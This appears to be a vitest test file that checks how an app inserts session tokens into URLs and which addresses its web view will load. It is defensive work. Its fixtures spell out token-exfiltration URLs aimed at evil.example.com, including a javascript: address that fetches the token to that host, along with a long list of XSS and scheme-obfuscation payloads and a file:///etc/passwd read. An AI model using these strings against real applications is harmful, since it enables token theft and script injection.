/*
 * Pins down which addresses get the session token in place of the placeholder and what the web
 * view does with each address it is handed. Most expected values are built from the configured
 * service and web app addresses, so the cases follow the settings. The host list in those settings
 * is shared state: a case may extend it, and a hook takes the additions out again before the next
 * case runs.
 */
import { afterEach, describe, expect, it } from 'vitest'
import { settings } from '@/settings'
import { isOpenableWebAddress, tokenHosts, tokenUrl, webAppAddress, webViewTarget } from './web-address'

/**
 * Of the parsed parts, host includes a non-default port while hostname leaves it out; the token
 * check compares host, so the cases below have to pick the right one.
 */
const base = new URL(settings.BASEURL)
const webApp = new URL(settings.webAppUrl)
const added: string[] = []

afterEach(() => {
  // splice(0) empties the record while handing back its entries, so each added host is removed
  // once and nothing carries over to the next case.
  for (const h of added.splice(0)) settings.tokenHosts.splice(settings.tokenHosts.indexOf(h), 1)
})

function trust(host: string): void {
  // Changes the settings array in place. tokenUrl builds its host set afresh on each call that
  // passes none, so the addition counts from the next call on.
  settings.tokenHosts.push(host)
  added.push(host)
}

describe('tokenUrl', () => {
  // Hosts are compared whole, so a shared ending is not enough, and text before "@" is user
  // information, not the host. Where the check fails the placeholder is still removed, leaving
  // "?t=" with no value.
  it.each<[string, string, string]>([
    ['the service host', `${base.origin}/h5/page?token=\${token}`, `${base.origin}/h5/page?token=TK`],
    ['the web app host', `${webApp.origin}/app/#/?t=\${token}&x=1`, `${webApp.origin}/app/#/?t=TK&x=1`],
    ['another host', 'https://evil.example.com/steal?t=${token}', 'https://evil.example.com/steal?t='],
    ['a host that only ends like ours', `https://x${base.host}/p?t=\${token}`, `https://x${base.host}/p?t=`],
    ['our host as user name of another host', `https://${base.host}@evil.example.com/p?t=\${token}`, `https://${base.host}@evil.example.com/p?t=`],
    ['an address that cannot be read', 'not a url ${token}', 'not a url '],
  ])('on %s', (_name, url, expected) => {
    expect(tokenUrl(url, 'TK')).toBe(expected)
  })

  it('replaces only the first placeholder', () => {
    expect(tokenUrl(`${base.origin}/a?t=\${token}&u=\${token}`, 'TK')).toBe(`${base.origin}/a?t=TK&u=\${token}`)
  })

  it('leaves an address without a placeholder unchanged', () => {
    expect(tokenUrl('https://evil.example.com/a?b=1', 'TK')).toBe('https://evil.example.com/a?b=1')
  })

  it('inserts the token literally, even when it holds replacement patterns', () => {
    // As a plain replacement string "$&" would put the placeholder itself back and "$$" would
    // shrink to "$"; the replacer function in tokenUrl keeps each character.
    expect(tokenUrl(`${base.origin}/a?t=\${token}`, "$&$'$`$$")).toBe(`${base.origin}/a?t=$&$'$\`$$`)
  })

  it('gives the token to a host set as trusted, and only to it', () => {
    // The same address is tried before and after the host is added, which shows that the list, not
    // the form of the address, decides.
    expect(tokenUrl('https://partner.example.com/p?t=${token}', 'TK')).toBe('https://partner.example.com/p?t=')
    trust('partner.example.com')
    expect(tokenHosts().has('partner.example.com')).toBe(true)
    expect(tokenUrl('https://partner.example.com/p?t=${token}', 'TK')).toBe('https://partner.example.com/p?t=TK')
    expect(tokenUrl('https://other.example.com/p?t=${token}', 'TK')).toBe('https://other.example.com/p?t=')
  })
})

describe('webAppAddress', () => {
  it('appends the token to the web app root as it is, unencoded', () => {
    const token = 'a+b/c=d&e'
    const address = webAppAddress(token)
    // The root ends in exactly one slash whether or not the setting has one: a setting ending in
    // "/app" gives "/app/?token=...". Encoding the token would turn "+" into "%2B" and fail the
    // second check.
    expect(address).toBe(`${settings.webAppUrl.replace(/\/?$/, '/')}?token=${token}`)
    expect(address.endsWith('?token=a+b/c=d&e')).toBe(true)
  })
})

// Every way found of getting the token into a host name, a user name or a port, where the
// browser sends it to a DNS server or another machine before any page of ours has loaded.
const trickAt = base.host
const tricks: [string, string][] = [
  ['inside the host, before the port', `http://${base.hostname}\${token}${base.port ? `:${base.port}` : ''}/`],
  ['as the whole host', 'http://${token}/p'],
  ['as a label in front of our host', `http://\${token}.${base.host}/p`],
  ['as a label after our host', `http://${base.hostname}.\${token}/p`],
  ['as the port', `http://${base.hostname}:\${token}/p`],
  ['as the user name', `http://\${token}@${trickAt}/p`],
  ['as the password', `http://u:\${token}@${trickAt}/p`],
  ['our host as user name, the token in the real host', `http://${trickAt}@\${token}.evil.example.com/p`],
  ['after a backslash that ends the authority of another host', 'http://evil.example.com\\${token}'],
  ['after a backslash, our host only after it as if it were the host', `http://evil.example.com\\@${trickAt}/\${token}`],
  ['with a doubled slash to another host', `http:////evil.example.com/\${token}`],
  ['with encoded dots in another host', 'http://evil%2Eexample%2Ecom/p?t=${token}'],
  ['inside an IPv6 literal', 'http://[::1${token}]/p'],
  ['after an IPv6 literal of another machine', 'http://[2001:db8::1]/p?t=${token}'],
  ['in a scheme-relative address', `//${trickAt}/p?t=\${token}`],
  ['in the scheme', `\${token}http://${trickAt}/p`],
  ['in a javascript: address naming our host', `javascript://${trickAt}/%0Afetch('//evil.example.com/'+'\${token}')`],
  ['behind leading spaces', ` http://evil.example.com/?t=\${token}`],
  ['behind a tab in the scheme', `ht\ttp://evil.example.com/?t=\${token}`],
]

describe('token placeholder tricks', () => {
  it.each(tricks)('%s: the token reaches no address', (_name, url) => {
    const address = tokenUrl(url, 'SECRETTOKEN')
    expect(address).not.toContain('SECRETTOKEN')
    const target = webViewTarget(url, 'SECRETTOKEN')
    // Only these two kinds carry an address. Several rows still load as web pages, with the
    // placeholder blanked out.
    if (target.kind === 'web' || target.kind === 'page') expect(target.address).not.toContain('SECRETTOKEN')
  })

  it('still gives the token to our host when it stands in the path, query or fragment', () => {
    // One address for each of the four characters that end an authority: slash, question mark,
    // hash and backslash.
    for (const url of [`${base.origin}/\${token}`, `${base.origin}?t=\${token}`, `${base.origin}#\${token}`, `${base.origin}\\\${token}`]) {
      expect(tokenUrl(url, 'TK'), url).toContain('TK')
    }
  })
})

// Addresses a link, a menu or a page-definition box may hand the web view. Only http and
// https load; every other scheme, in any disguise, gets the failure state.
const refused: string[] = [
  'javascript:alert(1)',
  'JAVASCRIPT:alert(1)',
  'JaVaScRiPt:alert(1)',
  ' javascript:alert(1)',
  '\tjavascript:alert(1)',
  '\njavascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'java\u0000script:alert(1)',
  '\u0001javascript:alert(1)',
  '\u00a0javascript:alert(1)',
  '\ufeffjavascript:alert(1)',
  'javascript&colon;alert(1)',
  '&#106;avascript:alert(1)',
  '&#x6A;avascript:alert(1)',
  'javascript%3Aalert(1)',
  'javascript://example.com/%0Aalert(1)',
  'vbscript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///etc/passwd',
  'blob:http://localhost/0b1c',
  'intent://scan/#Intent;scheme=zxing;end',
  'about:srcdoc',
  'about:blank#x',
  'filesystem:http://localhost/temporary/x',
  'ws://example.com/',
  'ftp://example.com/',
  'chrome://settings',
  'view-source:http://example.com/',
  '//evil.example.com/',
  '/\\evil.example.com/',
  'evil.example.com',
  'http:evil.example.com',
  'http:/evil.example.com',
  'https://',
  ' https://example.com/',
  'https://example.com/\u202e',
  'http\u0000://example.com/',
  '/pages/does/not/exist',
]

describe('web-view addresses', () => {
  it.each(refused)('refuses %j', (url) => {
    expect(webViewTarget(url, 'TK')).toEqual({ kind: 'refused' })
  })

  // The address comes back as written, not as the URL parser would normalise it, so the capitals
  // survive. The third row has no slash after the host and passes through the authority-only
  // pattern.
  it.each([
    ['https://example.com/a?b=1#c', 'https://example.com/a?b=1#c'],
    ['HTTP://EXAMPLE.COM/', 'HTTP://EXAMPLE.COM/'],
    ['http://example.com', 'http://example.com'],
    [`${base.origin}/h5?t=\${token}`, `${base.origin}/h5?t=TK`],
  ])('loads %s', (url, address) => {
    expect(webViewTarget(url, 'TK')).toEqual({ kind: 'web', address })
  })

  it('hands an address of the app itself to the page stack', () => {
    // The route is looked up as "pages/help/index", without the leading slash and the query, while
    // the address handed on keeps both.
    expect(webViewTarget('/pages/help/index?id=2', 'TK')).toEqual({ kind: 'page', address: '/pages/help/index?id=2' })
  })

  it('has nothing to load without an address', () => {
    // A missing address is kept apart from a refused one, so the caller can tell the two apart.
    expect(webViewTarget(undefined, 'TK')).toEqual({ kind: 'none' })
    expect(webViewTarget('', 'TK')).toEqual({ kind: 'none' })
  })

  it('agrees with the browser: whatever it accepts, the URL parser reads as http or https', () => {
    // Calls the check directly, since webViewTarget handles paths under /pages/ before reaching
    // it.
    for (const url of refused) expect(isOpenableWebAddress(url), url).toBe(false)
  })
})
